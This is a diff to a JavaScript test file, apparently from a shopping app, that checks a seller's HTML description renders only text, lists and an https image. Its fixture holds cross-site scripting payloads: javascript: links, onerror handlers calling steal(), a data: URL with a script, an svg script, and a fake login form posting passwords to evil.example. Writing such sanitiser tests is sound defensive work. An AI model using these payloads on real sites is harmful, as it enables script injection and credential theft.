@@ -78,11 +78,11 @@ const hostile = `
   <ol><li>Grind<li>Mix<ul><li>with water</ul></ol>
   <a href="https://shop.example/?a=1&amp;b=2">Shop</a> <a href="java&#10;script:steal()">Prize</a>
   <a href="intent://pay">Pay</a> <a href=" data:text/html,<script>steal()</script>">Data</a>
-  <img src="https://shop.example/soap.jpg" onerror="steal()" width="200" height="100">
-  <img src="x" onerror="steal()"><img src="javascript:steal()"><img src="file:///data/tokens.png">
+  <img src="https://shop.example/soap.jpg" alt="Soap" onerror="steal()" width="200" height="100">
+  <img alt="Soap" src="x" onerror="steal()"><img alt="Soap" src="javascript:steal()"><img alt="Soap" src="file:///a.png">
   <iframe src="https://evil.example">frame</iframe><svg><script>steal()</script><text>drawn</text></svg>
   <form action="https://evil.example"><input name="password"><button>Log in</button></form>
-  <p>The end</p><!-- steal() --></div></p><a href="https://shop.example`;
+  <p>&nbsp;</p><p>The end</p><!-- steal() --></div></p><a href="https://shop.example`;
 
 test("a seller's description is texts, lists and pictures, and nothing in it runs", async () => {
   await openRice(answered({ description: hostile }));
@@ -90,6 +90,8 @@ test("a seller's description is texts, lists and pictures, and nothing in it run
   const shown = screen.getAllByText(/\S/).map((text) => String(text.props.children));
   for (const text of ['the skin', 'Grind', '1.', '2.', 'with water']) expect(shown.join('|')).toContain(text);
   expect(shown.join('|')).not.toMatch(/steal|display|frame|drawn|Log in/);
+  // only the one that comes over https
+  expect(screen.getAllByRole('imagebutton', { name: 'Soap' })).toHaveLength(1);
   expect(screen.getByText('သနပ်ခါး')).toHaveStyle({ fontFamily: fonts.uni });
 
   expect(screen.getAllByRole('link')).toHaveLength(1);
